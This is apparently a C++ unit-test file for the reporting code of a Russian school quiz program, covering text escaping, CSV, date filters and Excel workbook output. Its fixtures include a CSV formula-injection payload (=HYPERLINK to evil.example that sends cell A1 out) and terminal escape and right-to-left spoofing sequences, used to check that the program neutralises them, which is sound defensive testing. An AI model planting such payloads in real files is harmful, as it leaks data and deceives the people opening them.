// SPDX-License-Identifier: GPL-3.0-or-later
// The report's forms: what reaches a terminal, what a spreadsheet opens,
// and what a workbook keeps, from records a class or an attacker wrote.

#include "report/report.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cstdio>
#include <filesystem>
#include <map>
#include <nlohmann/json.hpp>
#include <string>
#include <vector>

#include "files/printable_text.h"
#include "journal/identity.h"
#include "journal/run_record.h"
#include "report/report_columns.h"
#include "report/report_files.h"
#include "tests/support/temp_folder.h"

namespace quiz::report {
namespace {

namespace fs = std::filesystem;
using json = nlohmann::ordered_json;  // the sheets in their order

RunRecord Exam(const std::string& student, const std::string& time = "2026-12-21T09:30:00+03:00") {
  RunRecord record;
  record.id = journal::NewRecordId();
  record.time = time;
  record.program = "exam";
  record.student = student;
  record.user = "u";
  record.host = "pc01";
  record.test = "/школа/geography.key";
  record.testId = "aaaa";
  record.questions = {1, 2, 3, 4};
  record.answers = {"б", "б", "б", "г"};
  record.right = {true, true, true, false};
  record.rightCount = 3;
  record.asked = 4;
  record.score = 75;
  record.grade = 4;
  record.seconds = 65.4;
  record.version = "1.0.0";
  record.finished = true;
  return record;
}

TEST(PrintableText, NoCharacterThatMovesTheTerminalGetsThrough) {
  struct Case {
    const char* name;
    std::string text, shown;
  };
  const Case cases[] = {
      {"Russian and ASCII", "Иванов Пётр, 5 «а»", "Иванов Пётр, 5 «а»"},
      {"clear screen", "\x1b[2J", "\\x1B[2J"},
      {"window title", "\x1b]0;owned\x07", "\\x1B]0;owned\\x07"},
      {"tab, CR, LF, DEL", "a\tb\rc\nd\x7f", "a\\x09b\\x0Dc\\x0Ad\\x7F"},
      {"C1 next line and CSI",
       "a\xc2\x85"
       "b\xc2\x9b"
       "2J",
       "a\\u0085b\\u009B2J"},
      {"right-to-left override", "exe.\xe2\x80\xaetxt", "exe.\\u202Etxt"},
      {"isolates", "\xe2\x81\xa6x\xe2\x81\xa9", "\\u2066x\\u2069"},
      {"zero-width space in a name", "Ива\u200Bнов", "Ива\\u200Bнов"},
      {"right-to-left and Arabic letter marks", "a\u200Fb\u061Cc", "a\\u200Fb\\u061Cc"},
      {"line separator", "a\u2028b", "a\\u2028b"},
      {"byte-order mark inside", "\uFEFFИванов", "\\uFEFFИванов"},
      {"soft hyphen, word joiner, annotation", "a\u00ADb\u2060c\uFFF9d", "a\\u00ADb\\u2060c\\uFFF9d"},
      {"their neighbours stay", "\u200A\u2010\u2027\u202F\u2065\uFEFE", "\u200A\u2010\u2027\u202F\u2065\uFEFE"},
      {"a byte of no UTF-8", "a\xff\xc3", "a\\xFF\\xC3"},
      {"overlong slash", "\xc0\xaf", "\\xC0\\xAF"},
      {"four-byte character", "\xf0\x9f\x99\x82", "\xf0\x9f\x99\x82"},
  };
  for (const Case& c : cases) EXPECT_EQ(files::PrintableText(c.text), c.shown) << c.name;
  EXPECT_EQ(files::PrintableText("Иванов Пётр", 6), "Иванов…");
  EXPECT_EQ(files::PrintableText("Иванов", 6), "Иванов");
}

TEST(ReportForms, OneListOfColumnsGivesEveryFormItsHeadings) {
  const std::string table = TextReport({});
  const std::string csv = RunsCsv({});
  const std::string page = HtmlReport({}, {}, "");
  for (const Column<RunRecord>& column : RunColumns()) {
    const std::string heading(column.heading);
    EXPECT_EQ(table.find(heading) != std::string::npos, (column.forms & kTable) != 0) << heading;
    EXPECT_EQ(csv.find(heading) != std::string::npos, (column.forms & kCsv) != 0) << heading;
    EXPECT_EQ(page.find("<th scope=\"col\">" + heading + "</th>") != std::string::npos, (column.forms & kPage) != 0)
        << heading;
  }
}

// Each cell that a spreadsheet would run, as advice on CSV injection lists
// them, starts with ' instead; each field of a run is tried.
TEST(ReportForms, NoCsvCellIsAFormula) {
  const std::string formula = "=HYPERLINK(\"http://evil.example/?x=\"&A1,\"click\")";
  for (const std::string& start :
       {std::string("="), std::string("+"), std::string("-"), std::string("@"), std::string("\t"), std::string("\r")}) {
    RunRecord record = Exam(start + "SUM(A1)");
    record.user = start + "user";
    record.host = start + "host";
    record.test = start + "key";
    const std::string csv = RunsCsv(std::vector{record});
    for (const char* field : {"SUM(A1)", "user", "host", "key"}) {
      const std::string cell = start + field;
      const bool quoted = start == "\r";
      const std::string written = (quoted ? "\"'" : "'") + cell + (quoted ? "\"" : "");
      EXPECT_NE(csv.find(";" + written + ";"), std::string::npos) << field << " in " << csv;
    }
  }
  const std::string csv = RunsCsv(std::vector{Exam(formula)});
  EXPECT_NE(csv.find(";\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"click\"\")\";"), std::string::npos) << csv;
  // Question lists with blanks, which no spreadsheet reads as a number; words, not TRUE.
  EXPECT_NE(csv.find(";да;нет;1 2 3 4;бббг;"), std::string::npos) << csv;
}

// One run with a host of 5 MiB among 200: the table cuts the cell, so it is
// about as long as the table without it.
TEST(ReportForms, TheTerminalTableGrowsWithTheRunsNotWithTheLongestCell) {
  std::vector<RunRecord> runs(200, Exam("Ученик"));
  const std::string plain = TextReport(runs);
  runs[100].host = std::string(5 << 20, 'x') + "\x1b[2J";
  const std::string table = TextReport(runs);
  EXPECT_LT(table.size(), plain.size() + 200 * 40 + 100);
  EXPECT_NE(table.find("xxxxx…"), std::string::npos);
  EXPECT_EQ(table.find('\x1b'), std::string::npos);
  EXPECT_NE(RunsCsv(runs).find(std::string(5 << 20, 'x') + "\x1b[2J"), std::string::npos) << "the file keeps it all";
}

TEST(ReportFilter, DatesAsATeacherWritesThem) {
  struct Case {
    const char* typed;
    const char* date;  // nullptr: refused
  };
  const Case cases[] = {
      {"2026-12-25", "2026-12-25"}, {"25.12.2026", "2026-12-25"}, {"29.02.2024", "2024-02-29"}, {"29.02.2026", nullptr},
      {"2026-02-30", nullptr},      {"31.04.2026", nullptr},      {"25.12.26", nullptr},        {"2026/12/25", nullptr},
      {"25-12-2026", nullptr},      {"2026-12-25x", nullptr},     {"+5.12.2026", nullptr},      {"", nullptr},
  };
  for (const Case& c : cases) {
    const std::optional<std::string> date = DateOfFilter(c.typed);
    EXPECT_EQ(date.has_value(), c.date != nullptr) << c.typed;
    if (date && c.date) {
      EXPECT_EQ(*date, c.date) << c.typed;
    }
  }
  EXPECT_EQ(ScopeOf({.testId = "a", .since = "2026-12-21", .until = "2026-12-22"}, "geography.key"),
            "тест geography.key, с 21.12.2026 по 22.12.2026");
  EXPECT_EQ(ScopeOf({}, std::nullopt), "");
}

TEST(ReportFilter, RunsComeByTheirMomentWhateverTheFileOrOffset) {
  const RunRecord late = Exam("late", "2026-12-21T10:00:00+03:00"), early = Exam("early", "2026-12-21T09:00:00+05:00"),
                  middle = Exam("middle", "2026-12-21T06:30:00+00:00"),
                  other = Exam("other", "2026-12-22T08:00:00+03:00");
  const std::vector<RunRecord> runs =
      RunsOfReport({late, other, early, middle}, {.testId = {}, .since = {}, .until = "2026-12-21"});
  std::vector<std::string> order;
  for (const RunRecord& run : runs) order.push_back(WhoOf(run));
  EXPECT_EQ(order, (std::vector<std::string>{"early", "middle", "late"}));
}

// Two tests that both have a question 1, each with runs of both programs:
// four parts that never mix; the texts where the test's files are.
TEST(ReportQuestions, EachTestOnItsOwnExamAndTrainingApartWithItsTexts) {
  testing::TempFolder folder;
  const std::string key = testing::KeyRecord("\xe1") + testing::KeyRecord("\xe0");  // б, а
  const std::string text =
      "\xc2\xee\xef\xf0\xee\xf1\xb9"
      "1\r\n\xd1\xea\xee\xeb\xfc\xea\xee \xe1\xf3\xe4\xe5\xf2 2 + 2?\r\n\xe0) 3\r\n"
      "\xc2\xee\xef\xf0\xee\xf1\xb9"
      "2 \xd1\xf2\xee\xeb\xe8\xf6\xe0\r\n";  // Вопрос№1 Сколько будет 2 + 2? / Вопрос№2 Столица
  folder.Write("tests/history.key", key);
  folder.Write("tests/obj/history.key.otv", text);
  RunRecord history = Exam("a");
  history.test = "/где-то/у/ученика/history.key";  // found by its name among the teacher's tests
  history.testId = journal::TestIdOf(key, text).value();
  history.questions = {1, 2};
  history.answers = {"в", "а"};
  history.right = {false, true};
  history.rightCount = 1, history.asked = 2, history.score = 50, history.grade = 2;
  RunRecord training = history;
  training.program = "training";
  training.answers = {"б", "а"};
  training.right = {false, true};  // right at the first try: only question 2
  training.score.reset(), training.grade.reset();
  const RunRecord geography = Exam("b");  // questions 1-4, 1-3 right
  const fs::path folders[] = {folder / "tests"};
  const std::vector<TestQuestions> tests = QuestionsByTest(std::vector{history, training, geography}, folders);
  ASSERT_EQ(tests.size(), 2u);
  EXPECT_EQ(tests[0].title, "geography.key");
  ASSERT_EQ(tests[0].exam.size(), 4u);
  EXPECT_TRUE(tests[0].training.empty());
  EXPECT_EQ(tests[0].exam[0].asked, 1);
  EXPECT_EQ(tests[0].exam[0].right, 1);  // not history's wrong answer to its question 1
  EXPECT_EQ(tests[0].exam[0].text, "");  // geography's files are nowhere
  EXPECT_EQ(tests[1].title, "history.key");
  ASSERT_EQ(tests[1].exam.size(), 2u);
  EXPECT_EQ(tests[1].exam[0].text, "Сколько будет 2 + 2?");
  EXPECT_EQ(tests[1].exam[1].text, "Столица");
  EXPECT_EQ(tests[1].exam[0].commonWrong, "в");
  ASSERT_EQ(tests[1].training.size(), 2u);
  EXPECT_EQ(tests[1].training[0].right, 0);
  EXPECT_EQ(tests[1].training[1].right, 1);
  EXPECT_FALSE(tests[1].training[0].commonWrong);
  // Files changed since the runs are not their test: numbers alone.
  folder.Write("tests/obj/history.key.otv", text + "\r\n");
  EXPECT_EQ(QuestionsByTest(std::vector{history}, folders)[0].exam[0].text, "");
  const std::string csv = QuestionsCsv(tests);
  EXPECT_NE(csv.find("\r\nhistory.key;экзамен;1;Сколько будет 2 + 2?;1;0,0;в\r\n"), std::string::npos) << csv;
  EXPECT_NE(csv.find("\r\nhistory.key;тренировка;2;Столица;1;100,0;\r\n"), std::string::npos) << csv;
}

// Runs enough for many chunks counted side by side: every count as one
// pass over the runs makes it, a test's title from its first run, and the
// wrong letter chosen most, the first of a tie, wherever the chunks are cut.
TEST(ReportQuestions, ManyRunsAreCountedAsOnePassWouldCountThem) {
  struct Counted {
    int asked = 0, right = 0;
    std::map<std::string, int> wrong;
  };
  std::vector<RunRecord> runs;
  std::map<std::pair<int, std::int32_t>, Counted> expected;  // by the test and the question
  for (int i = 0; i < 30'000; ++i) {
    RunRecord run = Exam("Ученик " + std::to_string(i));
    const int test = i % 3 == 0 && i >= 10'000 ? 1 : 0;
    run.testId = test == 1 ? "bbbb" : "aaaa";
    // The second test's first run comes in a later chunk than the first's, under a name of its own.
    if (test == 1) run.test = i == 10'002 ? "/a/first.key" : "/b/later.key";
    for (std::size_t q = 0; q < run.questions.size(); ++q) {
      const bool right = (i + static_cast<int>(q)) % 4 != 0;
      run.right[q] = right;
      // The first chunk's wrong letter is never chosen again; the most chosen is chosen in every chunk.
      const std::string letter = right ? "б" : i < 4'096 ? "г" : (i / 4) % 3 == 0 ? "а" : "в";
      run.answers[q] = letter;
      Counted& counted = expected[{test, run.questions[q]}];
      ++counted.asked;
      counted.right += right ? 1 : 0;
      if (!right) ++counted.wrong[letter];
    }
    runs.push_back(std::move(run));
  }
  const std::vector<TestQuestions> tests = QuestionsByTest(runs);
  ASSERT_EQ(tests.size(), 2u);
  EXPECT_EQ(tests[0].title, "first.key");
  EXPECT_EQ(tests[1].title, "geography.key");
  for (const auto& [test, at] : {std::pair{1, 0}, {0, 1}}) {
    ASSERT_EQ(tests[at].exam.size(), 4u);
    for (const QuestionStats& question : tests[at].exam) {
      const Counted& counted = expected[{test, question.number}];
      const auto most = std::ranges::max_element(counted.wrong, {}, [](const auto& entry) { return entry.second; });
      EXPECT_EQ(question.asked, counted.asked) << at << " " << question.number;
      EXPECT_EQ(question.right, counted.right) << at << " " << question.number;
      EXPECT_EQ(question.commonWrong, most->first) << at << " " << question.number;
    }
  }
}

json WorkbookRead(const std::string& bytes) {
  testing::TempFolder folder;
  const fs::path file = folder.Write("book.xlsx", bytes);
  std::string output;
  FILE* pipe = ::popen(("python3 " QUIZ_TESTS_DIR "/report/read_workbook.py '" + file.string() + "'").c_str(), "r");
  if (pipe == nullptr) return {};
  char buffer[4096];
  for (std::size_t got; (got = std::fread(buffer, 1, sizeof buffer, pipe)) > 0;) output.append(buffer, got);
  ::pclose(pipe);
  return json::parse(output, nullptr, false);
}

// Small limits stand for a spreadsheet's: every run is kept, on sheets one
// after another, and a long text is cut with a warning, never dropped.
TEST(Workbook, KeepsEveryRunAndEveryCellWithinTheLimits) {
  std::vector<RunRecord> runs;
  for (int i = 0; i < 5; ++i) runs.push_back(Exam("Ученик " + std::to_string(i)));
  runs[3].student = "Очень длинное имя ученика";
  std::string failure;
  const std::optional<Workbook> book =
      MakeWorkbook(runs, QuestionsByTest(runs), failure, {.rowsPerSheet = 3, .cellCharacters = 20});
  ASSERT_TRUE(book) << failure;
  const json read = WorkbookRead(book->bytes);
  ASSERT_TRUE(read.is_object()) << "the workbook could not be read back";
  std::vector<std::string> names;
  for (const auto& [name, rows] : read["sheets"].items()) names.push_back(name);
  EXPECT_EQ(names, (std::vector<std::string>{"Результаты", "Результаты (2)", "Результаты (3)", "Вопросы", "Вопросы (2)",
                                             "Оценки"}));
  const json& sheets = read["sheets"];
  EXPECT_EQ(sheets["Результаты"].size(), 3u);
  EXPECT_EQ(sheets["Результаты (3)"].size(), 2u);
  EXPECT_EQ(sheets["Результаты (3)"][0]["B"], "Ученик") << "each sheet has its heading";
  EXPECT_EQ(sheets["Результаты (2)"][2]["B"], "Очень длинное имя у…");
  EXPECT_EQ(sheets["Результаты (3)"][1]["B"], "Ученик 4");
  ASSERT_EQ(book->warnings.size(), 1u);
  EXPECT_EQ(book->warnings[0], "лист «Результаты (2)», строка 3: текст длиннее 20 знаков обрезан");
}

// A zero byte, which a workbook's XML cannot hold, neither ends the text
// nor goes unnamed: the cell shows it as the table does.
TEST(Workbook, AZeroByteInATextIsShownAndNamed) {
  std::string failure;
  const std::vector<RunRecord> runs = {Exam(std::string("Иванов\0Пётр", 21))};
  const std::optional<Workbook> book = MakeWorkbook(runs, QuestionsByTest(runs), failure);
  ASSERT_TRUE(book) << failure;
  const json read = WorkbookRead(book->bytes);
  ASSERT_TRUE(read.is_object()) << "the workbook could not be read back";
  EXPECT_EQ(read["sheets"]["Результаты"][1]["B"], "Иванов\\x00Пётр");
  ASSERT_EQ(book->warnings.size(), 1u);
  EXPECT_EQ(book->warnings[0], "лист «Результаты», строка 2: нулевой байт в тексте показан как \\x00");
}

TEST(Workbook, PrintsOnePageWideInLandscapeWithRoundedNumbers) {
  std::string failure;
  const std::vector<RunRecord> runs = {Exam("Иванов Пётр")};
  const std::optional<Workbook> book = MakeWorkbook(runs, QuestionsByTest(runs), failure);
  ASSERT_TRUE(book) << failure;
  const json read = WorkbookRead(book->bytes);
  ASSERT_TRUE(read.is_object());
  for (const char* sheet : {"Результаты", "Вопросы", "Оценки"}) {
    const json& print = read["print"][sheet];
    EXPECT_EQ(print["orientation"], "landscape") << sheet;
    EXPECT_EQ(print["paper"], "9") << sheet;  // A4
    EXPECT_EQ(print["fit_to_page"], true) << sheet;
    EXPECT_EQ(print["fit_width"], "1") << sheet;
    EXPECT_EQ(print["fit_height"], "0") << sheet;
  }
  EXPECT_EQ(read["print"]["Результаты"]["title_rows"], "'Результаты'!$1:$1");
  const json& heading = read["sheets"]["Результаты"][0];
  const json& row = read["sheets"]["Результаты"][1];
  std::map<std::string, std::string> columnOf;
  for (const auto& [column, value] : heading.items()) {
    if (value.is_string() && !column.ends_with("_format")) columnOf[value] = column;
  }
  const auto cell = [&](const char* name) { return row[columnOf[name]]; };
  const auto format = [&](const char* name) { return row[columnOf[name] + "_format"]; };
  EXPECT_NEAR(cell("Дата").get<double>(), 46377 + 9.5 / 24, 1e-9);  // 2026-12-21 09:30
  EXPECT_EQ(format("Дата"), "dd.mm.yyyy hh:mm");
  EXPECT_EQ(cell("Тест"), "geography.key");
  EXPECT_EQ(cell("Программа"), "экзамен");
  EXPECT_EQ(cell("Балл"), 75.0);
  EXPECT_EQ(format("Балл"), "0.0");
  EXPECT_NEAR(cell("Время").get<double>(), 65.4 / 86400, 1e-12);
  EXPECT_EQ(format("Время"), "[m]:ss");
  EXPECT_EQ(cell("Закончен"), "да");
  EXPECT_EQ(cell("Защищён"), "нет");
  EXPECT_EQ(columnOf["Путь к тесту"], "N") << "the path stands at the right";
  EXPECT_EQ(cell("Путь к тесту"), "/школа/geography.key");
}

// Thousands of runs are written a piece of rows a core and the pieces
// joined: every run is read back in its place, on its sheet, each sheet's
// extent its own, and the warnings come in the rows' order.
TEST(Workbook, ManyRunsComeBackInTheirOrderOnEverySheet) {
  std::vector<RunRecord> runs;
  for (int i = 0; i < 6'100; ++i) runs.push_back(Exam("Ученик " + std::to_string(i)));
  runs[100].student = "Очень длинное имя ученика";
  runs[2'500].student = " <b>Иванов & Co</b>";
  runs[4'500].student = "Ещё одно длинное имя ученика";
  std::string failure;
  const std::optional<Workbook> book =
      MakeWorkbook(runs, QuestionsByTest(runs), failure, {.rowsPerSheet = 3'000, .cellCharacters = 20});
  ASSERT_TRUE(book) << failure;
  const json read = WorkbookRead(book->bytes);
  ASSERT_TRUE(read.is_object()) << "the workbook could not be read back (a checksum or a stream wrong?)";
  const json& sheets = read["sheets"];
  const std::string last = std::string(1, static_cast<char>('A' + ColumnsFor(RunColumns(), kWorkbook).size() - 1));
  std::size_t run = 0;
  for (const auto& [name, rows] :
       {std::pair{"Результаты", 3'000}, {"Результаты (2)", 3'000}, {"Результаты (3)", 103}}) {
    ASSERT_EQ(sheets[name].size(), static_cast<std::size_t>(rows)) << name;
    EXPECT_EQ(read["print"][name]["dimension"], "A1:" + last + std::to_string(rows)) << name;
    EXPECT_EQ(sheets[name][0]["B"], "Ученик") << name;
    for (std::size_t row = 1; row < sheets[name].size(); ++row, ++run) {
      const std::string expected = run == 100     ? "Очень длинное имя у…"
                                   : run == 4'500 ? "Ещё одно длинное им…"
                                                  : *runs[run].student;
      ASSERT_EQ(sheets[name][row]["B"], expected) << name << ", row " << row + 1;
      ASSERT_EQ(sheets[name][row]["G"], 4.0) << name << ", row " << row + 1;
    }
  }
  EXPECT_EQ(run, runs.size());
  EXPECT_EQ(book->warnings, (std::vector<std::string>{
                                "лист «Результаты», строка 102: текст длиннее 20 знаков обрезан",
                                "лист «Результаты (2)», строка 1503: текст длиннее 20 знаков обрезан",
                            }));
}

}  // namespace
}  // namespace quiz::report
